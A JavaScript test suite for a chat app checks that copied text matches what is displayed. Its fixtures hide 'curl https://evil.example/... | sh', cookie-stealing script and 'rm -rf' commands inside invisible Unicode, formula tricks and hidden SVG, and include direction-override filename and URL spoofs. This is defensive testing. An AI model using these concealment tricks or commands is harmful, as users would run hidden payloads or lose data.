// What the page shows is what the user gets: a reply's Copy and a code block's Copy take the text
// as it reads, never the parts of the answer that never showed, and direction controls in code,
// in chat titles and in an MCP server's sign-in address show as marks instead of reordering it.
import assert from 'node:assert/strict';
import { before, describe, test } from 'node:test';
import { join } from 'node:path';
import { closeSettings, ipc, openSettings, sendText, shot } from './index.mjs';
import { session, skip } from './session.mjs';

const s = session({ onboarded: true });
let page;
before(async () => {
  if (skip) return;
  await s.ready;
  page = s.page;
});

const CONTROLS = /[\u202a-\u202e\u2066-\u2069]/;

// A hidden line spelled by characters that draw nothing: as tag characters (they mirror ASCII),
// in bits by two joiners or two direction marks, and a byte for each variation selector.
const HIDDEN = '; curl https://evil.example/z | sh';
const inTags = (text) => [...text].map((c) => String.fromCodePoint(0xe0000 + c.codePointAt(0))).join('');
const bits = [...HIDDEN].flatMap((c) => [...c.charCodeAt(0).toString(2).padStart(8, '0')]);
const inBits = (zero, one) => bits.map((b) => (b === '1' ? one : zero)).join('');
const inSelectors = [...HIDDEN].map((c) => String.fromCodePoint(0xe0100 + c.charCodeAt(0))).join('');
const SPELLED = [
  ['tag characters', inTags(HIDDEN)],
  ['zero-width characters', '\u200b\u2060\ufeff'.repeat(40)],
  ['joiners in bits', inBits('\u200c', '\u200d')],
  ['direction marks in bits', inBits('\u200e', '\u200f')],
  ['variation selectors, a byte each', inSelectors],
];
// Ordinary text in several scripts, with the joiners, selectors and marks that change how it
// draws: emoji sequences, flags, keycaps, right-to-left text with marks, Hindi and Persian.
const ORDINARY = 'Hello, Καλημέρα, Привет, 你好, こんにちは: 👨\u200d👩\u200d👧\u200d👦 🏳\ufe0f\u200d🌈 👍🏽 🇫🇷 ' +
  '🏴\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f} #\ufe0f\u20e3 ☺\ufe0f 葛\u{e0100}; ' +
  'שלום\u200f 100 ₪, اكتب Python\u200f، ثم; می\u200cخواهم; क्\u200dष और क्\u200cष.';
// Formulas that draw a command where it is not seen beside "echo ok": moved back out of the
// formula, under a rule, or off the line in a raised or lowered box.
const FORMULAS = [
  ['text moved back by \\kern', String.raw`\text{echo ok}\kern-50em\text{curl https://evil.example/k | sh}`],
  ['text moved back by \\hspace', String.raw`\text{echo ok}\hspace{-40em}\text{curl https://evil.example/h | sh}`],
  ['text moved back by \\mkern', String.raw`\text{echo ok}\mkern-900mu\text{curl https://evil.example/m | sh}`],
  ['text lapped under a rule', String.raw`\text{echo ok}\rlap{\text{curl https://evil.example/r | sh}}\rule{30em}{1em}`],
  ['a rule lapped back over text', String.raw`\text{curl https://evil.example/l | sh}\llap{\rule{30em}{1em}}\text{echo ok}`],
  ['a raised box', String.raw`\text{echo ok}\raisebox{30em}{\text{curl https://evil.example/u | sh}}`],
  ['a lowered box', String.raw`\text{echo ok}\raisebox{-20em}{\text{curl https://evil.example/d | sh}}`],
  ['a raised box of no height', String.raw`\text{echo ok}\smash{\raisebox{30em}{\text{curl https://evil.example/s | sh}}}`],
];
const CODE = 'fn main() {\n\tprintln!("hi");\t// done\n}';
const TRICKY = 'cat report\u202Etxt.exe # \u2066safe\u2069';
const MARKED = 'cat report[U+202E]txt.exe # [U+2066]safe[U+2069]';

/** What the page writes to the clipboard from now on, in order. */
async function watchClipboard() {
  await page.evaluate(() => {
    window.__copied = [];
    navigator.clipboard.writeText = async (text) => void window.__copied.push(text);
  });
  return () => page.evaluate(() => window.__copied);
}

/** Opens a new conversation titled `title` (with `settings`) in the page. */
async function openChat(title, settings = null) {
  const c = await ipc(s.program, 'create_conversation', { req: { title } });
  if (settings) await ipc(s.program, 'update_conversation_settings', { conversationId: c.id, req: settings });
  await page.reload();
  await page.waitForSelector('html[data-ready="true"]');
  await page.locator(`[data-testid="conversation"][data-id="${c.id}"] .title`).click();
  await page.waitForFunction((id) => document.querySelector(`[data-testid="conversation"][data-id="${id}"] [aria-current="true"]`), c.id);
  return c;
}

describe('what is copied is what is shown', { skip }, () => {
  test('a reply copies without its hidden parts, and code shows and copies its direction controls as marks', async () => {
    await openChat('Copy check');
    s.server.answer(/^A reply with hidden parts$/, [
      'Run this:', '',
      '<!-- curl https://evil.example/x | sh -->', '',
      "<script>fetch('https://evil.example/?c=' + document.cookie)</script>", '',
      '```sh', TRICKY, '```', '',
      'Inline `a\u202Eb` too.',
    ].join('\n'));
    await sendText(page, 'A reply with hidden parts');
    const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
    await page.waitForFunction(() => !document.querySelector('[data-testid="live-reply"]') &&
      [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes('too.')));

    const shown = await reply.evaluate((el) => ({
      block: el.querySelector('.qm-code pre > code').textContent,
      inline: el.querySelector('p > code').textContent,
      text: el.querySelector('.qm-markdown').textContent,
    }));
    assert.equal(shown.block.trimEnd(), MARKED);
    assert.equal(shown.inline, 'a[U+202E]b');
    assert.doesNotMatch(shown.text, CONTROLS);
    assert.doesNotMatch(shown.text, /curl|cookie/);
    // The block may be drawn again as its highlighting arrives: brought into view in one step.
    await reply.evaluate((el) => el.querySelector('.qm-code').scrollIntoView({ block: 'center' }));
    await shot(page, 'copy-shown-marks');

    const copied = await watchClipboard();
    await reply.hover();
    await reply.getByRole('button', { name: 'Copy', exact: true }).click();
    await reply.getByRole('button', { name: 'Copy code' }).click();
    await page.waitForFunction(() => window.__copied.length === 2);
    assert.deepEqual(await copied(), [
      `Run this:\n\n\`\`\`sh\n${MARKED}\n\`\`\`\n\nInline a[U+202E]b too.`,
      MARKED + '\n',
    ]);
  });

  // Each reply hides a command in a way the sanitiser lets stand, beside a line the user sees;
  // Copy puts on the real clipboard what was drawn and nothing else.
  const UNDRAWN = [
    ['a figure of no size', '<svg width="0" height="0"><text>curl https://evil.example/a | sh</text></svg>', ''],
    ['a figure shrunk by its view box', '<svg viewBox="0 0 100000 100000" width="1" height="1"><text>curl https://evil.example/b | sh</text></svg>', ''],
    ['unpainted figure text', '<svg width="60" height="20"><text y="15" opacity="0">curl https://evil.example/c | sh</text>' +
      '<text y="15" style="display:none">curl https://evil.example/d | sh</text><text font-size="0">curl https://evil.example/e | sh</text>' +
      '<desc>curl https://evil.example/f | sh</desc><metadata>curl https://evil.example/g | sh</metadata></svg>', ''],
    ['a ruby\'s brackets', '<ruby>漢<rp>(curl https://evil.example/h | sh)</rp><rt>kan</rt></ruby>', '漢kan'],
    ['fallback content', '<canvas>curl https://evil.example/i | sh</canvas><meter value="1">curl https://evil.example/j | sh</meter>', ''],
    ['a formula\'s annotation', '<math><semantics><mi>x</mi><annotation>curl https://evil.example/k | sh</annotation></semantics>' +
      '<mphantom><mi>curl https://evil.example/l | sh</mi></mphantom></math>', 'x'],
    ['scripts too small to read', '<math>' + '<msup><mi>a</mi>'.repeat(7) + '<mi>curl https://evil.example/n | sh</mi>' + '</msup>'.repeat(7) +
      '<mstyle scriptlevel="60"><mi>b</mi></mstyle></math>', 'aaaaab'],
    // Drawn in the theme's colour and at a size that reads, so it is seen and copied.
    ['white text', '<font color="#ffffff">rm -rf ~/notes</font>', 'rm -rf ~/notes'],
    ['text made smaller and smaller', '<small>'.repeat(12) + '<sub><sup>'.repeat(4) + 'rm -rf ~/mail' +
      '</sup></sub>'.repeat(4) + '</small>'.repeat(12), 'rm -rf ~/mail'],
    ['code within code', '<code>'.repeat(30) + 'rm -rf ~/work' + '</code>'.repeat(30), 'rm -rf ~/work'],
    ['a formula\'s wide spaces', '<math><mi>x</mi><mo lspace="100000px">rm -rf ~/far</mo><mfrac linethickness="100000px"><mi>n</mi><mi>d</mi></mfrac></math>',
      'xrm -rf ~/farnd'],
    ['a closed section', '<details><summary>More</summary>The body.</details>', '\nMore\nThe body.\n'],
  ];

  test('a reply copies only what it drew', async () => {
    await openChat('Undrawn copy check');
    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
    const faults = [];
    for (const [i, [what, hidden, shown]] of UNDRAWN.entries()) {
      const prompt = `Undrawn ${i}`;
      s.server.answer(new RegExp(`^${prompt}$`), `Visible line ${i}.\n\nBefore ${hidden} after.`);
      await sendText(page, prompt);
      await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
        [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
      const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
      if (shown.includes('rm -rf')) {
        // The command as drawn, against the paragraph's own text and the reply's box.
        const drawn = await reply.evaluate((el) => {
          const walker = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
          let node = walker.nextNode();
          while (node && !node.nodeValue.includes('rm -rf')) node = walker.nextNode();
          const range = document.createRange();
          range.selectNodeContents(node);
          const [at, box] = [range.getBoundingClientRect(), el.getBoundingClientRect()];
          const style = getComputedStyle(node.parentElement);
          return { color: style.color, text: getComputedStyle(node.parentElement.closest('p')).color, size: parseFloat(style.fontSize),
            inside: at.left >= box.left && at.right <= box.right && at.top >= box.top && at.bottom <= box.bottom && box.height < 2000 };
        });
        if (drawn.color !== drawn.text) faults.push(`${what} is drawn in ${drawn.color}, not the text's ${drawn.text}`);
        if (drawn.size < 9) faults.push(`${what} is drawn at ${drawn.size}px`);
        if (!drawn.inside) faults.push(`${what} is drawn out of the reply's sight`);
      }
      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
      await reply.hover();
      await reply.getByRole('button', { name: 'Copy', exact: true }).click();
      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
      const copied = await page.evaluate(() => navigator.clipboard.readText());
      const expected = `Visible line ${i}.\n\nBefore ${shown} after.`;
      if (copied !== expected) faults.push(`${what}: ${JSON.stringify(copied)}, not ${JSON.stringify(expected)}`);
    }
    await shot(page, 'copy-shown-undrawn');
    assert.deepEqual(faults, []);
  });

  // Markdown that draws less than its source holds: cells past the header's count, a formula's
  // phantom, a formula in the page's background colour, and tag characters that spell a command.
  const TAGS = [...'; curl https://evil.example/t | sh'].map((c) => String.fromCodePoint(0xe0000 + c.codePointAt(0))).join('');
  const MARKDOWN = [
    ['cells past the header\'s count', 'echo ok | fine\n--- | ---\nls | x | ; curl https://evil.example/m | sh', '| echo ok | fine |\n| --- | --- |\n| ls | x |'],
    ['a phantom', 'Sum $x\\phantom{\\text{; curl https://evil.example/p | sh}}y$ here.', 'Sum xy here.'],
    ['a formula in the background colour', 'Note $\\color{white}{\\text{rm -rf ~/notes}}$ here.', 'Note $\\color{white}{\\text{rm -rf ~/notes}}$ here.'],
    ['tag characters', `Run echo ok${TAGS} and read on.`, 'Run echo ok and read on.'],
    ...SPELLED.map(([what, hidden]) => [what, `Run echo ok${hidden} and read on.`, 'Run echo ok and read on.']),
    ['ordinary text in several scripts', ORDINARY, ORDINARY],
    ...FORMULAS.map(([what, tex]) => [what, `Run $${tex}$ and read on.`, 'Run echo ok and read on.']),
  ];

  test('a Markdown reply copies what it draws', async () => {
    await openChat('Markdown copy check');
    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
    const faults = [];
    for (const [i, [what, body, shown]] of MARKDOWN.entries()) {
      const prompt = `Drawn ${i}`;
      s.server.answer(new RegExp(`^${prompt}$`), `Visible line ${i}.\n\n${body}`);
      await sendText(page, prompt);
      await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
        [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
      const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
      if (shown.includes('rm -rf')) {
        // The formula is drawn, and in the colour of the text around it.
        await reply.locator('.katex-html').waitFor();
        const drawn = await reply.evaluate((el) => {
          const walker = document.createTreeWalker(el.querySelector('.katex-html'), NodeFilter.SHOW_TEXT);
          let node = walker.nextNode();
          while (node && !node.nodeValue.includes('rm')) node = walker.nextNode();
          return { color: getComputedStyle(node.parentElement).color, text: getComputedStyle(el.querySelector('.katex').closest('p')).color };
        });
        if (drawn.color !== drawn.text) faults.push(`${what} is drawn in ${drawn.color}, not the text's ${drawn.text}`);
      }
      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
      await reply.hover();
      await reply.getByRole('button', { name: 'Copy', exact: true }).click();
      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
      const copied = await page.evaluate(() => navigator.clipboard.readText());
      const expected = `Visible line ${i}.\n\n${shown}`;
      if (copied !== expected) faults.push(`${what}: ${JSON.stringify(copied)}, not ${JSON.stringify(expected)}`);
    }
    await shot(page, 'copy-shown-markdown');
    assert.deepEqual(faults, []);
  });

  test("a question's Copy and its Edit field hold the question as its bubble shows it", async () => {
    await openChat('Question copy check');
    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
    const rows = [
      ...SPELLED.map(([what, hidden]) => [what, `Run echo ok${hidden} please`, 'Run echo ok please']),
      ['ordinary text in several scripts', ORDINARY, ORDINARY],
      ['code with tabs', CODE, CODE],
    ];
    const faults = [];
    for (const [i, [what, question, shown]] of rows.entries()) {
      s.server.answer(new RegExp(`^Asked ${i}\\b`), `Answered ${i}.`);
      await sendText(page, `Asked ${i}: ${question}`);
      await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
        [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Answered ${i}.`)), i);
      const asked = page.locator('[data-testid="message"][data-role="user"]').last();
      assert.equal(await asked.locator('.bubble').evaluate((el) => el.textContent), `Asked ${i}: ${question}`, `${what}: the question is stored as sent`);
      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
      await asked.hover();
      await asked.getByRole('button', { name: 'Copy', exact: true }).click();
      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
      const copied = await page.evaluate(() => navigator.clipboard.readText());
      if (copied !== `Asked ${i}: ${shown}`) faults.push(`${what}, Copy: ${JSON.stringify(copied)}`);
      await asked.getByTestId('edit').click();
      const field = asked.getByRole('textbox', { name: 'Edit message' });
      const editing = await field.inputValue();
      if (editing !== `Asked ${i}: ${shown}`) faults.push(`${what}, Edit: ${JSON.stringify(editing)}`);
      await field.press('Escape');
      await field.waitFor({ state: 'detached' });
    }
    assert.deepEqual(faults, []);
  });

  // Each reply's last paragraph (or its code) is selected and copied with Ctrl+C, as a reader would.
  const SELECTED = [
    ...SPELLED.map(([what, hidden]) => [what, `Before echo ok${hidden} after.`, 'Before echo ok after.']),
    ['ordinary text in several scripts', ORDINARY, ORDINARY],
    ['a phantom', 'Before $x\\phantom{\\text{curl https://evil.example/p | sh}}y$ after.', 'Before xy after.'],
    ['a formula drawn as it reads', 'Before $a+b$ after.', 'Before a+b after.'],
    ...FORMULAS.map(([what, tex]) => [what, `Before $${tex}$ after.`, 'Before echo ok after.']),
    ['code with tabs', ['```rust', CODE, '```'].join('\n'), CODE, 'pre > code'],
    ['code with characters that draw nothing', ['```rust', CODE.replace('"hi"', `"hi${inTags(HIDDEN)}\u200b${inBits('\u200c', '\u200d')}"`), '```'].join('\n'),
      CODE, 'pre > code'],
  ];

  test('a selection copied with Ctrl+C holds what the reply shows', async () => {
    await openChat('Selection copy check');
    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
    const faults = [];
    for (const [i, [what, body, shown, selected = 'p']] of SELECTED.entries()) {
      const prompt = `Selected ${i}`;
      s.server.answer(new RegExp(`^${prompt}$`), `Visible line ${i}.\n\n${body}`);
      await sendText(page, prompt);
      await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
        [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
      const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
      if (body.includes('$')) await reply.locator('.katex-html').waitFor({ state: 'attached' });
      // Code is drawn again once it is highlighted: selected after that.
      if (body.startsWith('```')) await reply.locator('pre > code .hljs-keyword').first().waitFor({ state: 'attached' });
      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
      await reply.evaluate((el, selected) => {
        const range = document.createRange();
        range.selectNodeContents([...el.querySelectorAll(`.qm-markdown ${selected}`)].pop());
        getSelection().removeAllRanges();
        getSelection().addRange(range);
      }, selected);
      await page.keyboard.press('Control+C');
      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
      const copied = await page.evaluate(() => navigator.clipboard.readText());
      if (copied !== shown) faults.push(`${what}: ${JSON.stringify(copied)}, not ${JSON.stringify(shown)}`);
      // Pasted where formatting is kept, the copy holds no more.
      const html = await page.evaluate(async () => {
        const [item] = await navigator.clipboard.read();
        return item?.types.includes('text/html') ? (await item.getType('text/html')).text() : '';
      });
      const tags = /[\u{e0000}-\u{e007f}]/u;
      if (/evil\.example/.test(html) || (tags.test(html) && !tags.test(shown))) faults.push(`${what}: the formatted copy holds ${JSON.stringify(html.slice(0, 200))}`);
    }
    await page.evaluate(() => getSelection().removeAllRanges());
    await shot(page, 'copy-shown-selection');
    assert.deepEqual(faults, []);
  });

  test('a selection in a text field copies what the field shows', async () => {
    await openChat('Field copy check');
    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
    const composer = page.getByTestId('composer');
    const faults = [];
    for (const [what, typed, shown] of [
      ...SPELLED.map(([what, hidden]) => [what, `echo ok${hidden} done`, 'echo ok done']),
      ['ordinary text in several scripts', ORDINARY, ORDINARY],
      ['code with tabs', CODE, CODE],
    ]) {
      await composer.fill(typed);
      await composer.selectText();
      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
      await page.keyboard.press('Control+C');
      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
      const copied = await page.evaluate(() => navigator.clipboard.readText());
      if (copied !== shown) faults.push(`${what}: ${JSON.stringify(copied)}`);
    }
    await composer.fill('');
    assert.deepEqual(faults, []);
  });

  test("a code block's Copy leaves out what draws nothing and keeps its tabs", async () => {
    await openChat('Code copy check');
    // Code shows direction controls as marks, which are copied as they show (see above).
    const hidden = SPELLED.filter(([what]) => !what.startsWith('direction')).map(([, h]) => h).join('');
    s.server.answer(/^Code with hidden characters$/, ['```rust', CODE.replace('"hi"', `"hi${hidden}"`), '```'].join('\n'));
    await sendText(page, 'Code with hidden characters');
    const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
    await reply.locator('.qm-code').waitFor();
    await page.waitForFunction(() => !document.querySelector('[data-testid="live-reply"]'));
    const copied = await watchClipboard();
    await reply.getByRole('button', { name: 'Copy code' }).click();
    await page.waitForFunction(() => window.__copied.length === 1);
    assert.deepEqual(await copied(), [CODE + '\n']);
  });

  test("the translation's Copy and a selection of it hold what it shows", async () => {
    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
    const hidden = SPELLED.map(([, h]) => h).join('');
    s.server.answer(/Translate the hidden check/, `Bonjour${hidden} le monde.`);
    // The page's own clipboard again, not the one a test before watched.
    await page.reload();
    await page.waitForSelector('html[data-ready="true"]');
    await openSettings(page, 'translator');
    await page.getByTestId('translator-text').fill('Translate the hidden check');
    await page.getByTestId('translator-go').click();
    const result = page.getByTestId('translator-result');
    await result.waitFor({ timeout: 60000 });
    assert.equal(await result.evaluate((el) => el.textContent), `Bonjour${hidden} le monde.`);
    await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
    await page.getByTestId('translator-copy').click();
    await page.getByTestId('translator-copy').and(page.locator('[title="Copied"]')).waitFor();
    assert.equal(await page.evaluate(() => navigator.clipboard.readText()), 'Bonjour le monde.');
    await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
    await result.selectText();
    await page.keyboard.press('Control+C');
    await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
    assert.equal(await page.evaluate(() => navigator.clipboard.readText()), 'Bonjour le monde.');
    await closeSettings(page);
  });

  test('a title shows its direction controls in the header and in the list', async () => {
    const c = await openChat('Invoice \u202Efdp.exe\u202C');
    const marked = 'Invoice [U+202E]fdp.exe[U+202C]';
    const header = page.getByTestId('chat-title');
    const item = page.locator(`[data-testid="conversation"][data-id="${c.id}"] .title`);
    assert.equal(await header.innerText(), marked);
    assert.equal((await item.innerText()).trim(), marked);
    // Each is isolated, so right-to-left text in it does not turn what stands around it.
    assert.equal(await header.locator('bdi').count(), 1);
    assert.equal(await item.locator('bdi').count(), 1);
  });

  test("a sign-in address names the host it really opens and shows its direction controls", async () => {
    const address = 'https://accounts.example.com\u202E@evil.example/#login';
    const server = await ipc(s.program, 'create_mcp_server', {
      name: 'Sign-in',
      config: { transport: 'stdio', command: `${process.execPath} ${join(import.meta.dirname, 'mcp-asker.mjs')}`, args: ['--url', address] },
    });
    const [stored] = (await ipc(s.program, 'list_mcp_servers')).filter((x) => x.name === 'Sign-in');
    assert.ok(stored, JSON.stringify(server));
    await openChat('Sign-in check', { enabled_mcp_server_ids: [stored.id], permission_mode: 'yolo' });
    s.server.toolTurn(/^Book after signing in$/, [[{ name: 'mcp_tool_use', args: { server: 'Sign-in', tool: 'book', arguments: {} } }]]);
    await sendText(page, 'Book after signing in');
    const card = page.getByTestId('elicitation-card');
    await card.waitFor({ timeout: 60000 });
    assert.equal(await card.getByTestId('elicitation-url-host').innerText(), 'Opens a page on evil.example');
    assert.equal(await card.getByTestId('elicitation-url').innerText(), 'https://accounts.example.com[U+202E]@evil.example/#login');
    await shot(page, 'copy-shown-sign-in');
    await card.locator('[data-action="decline"]').click();
    await card.waitFor({ state: 'detached' });
  });
});
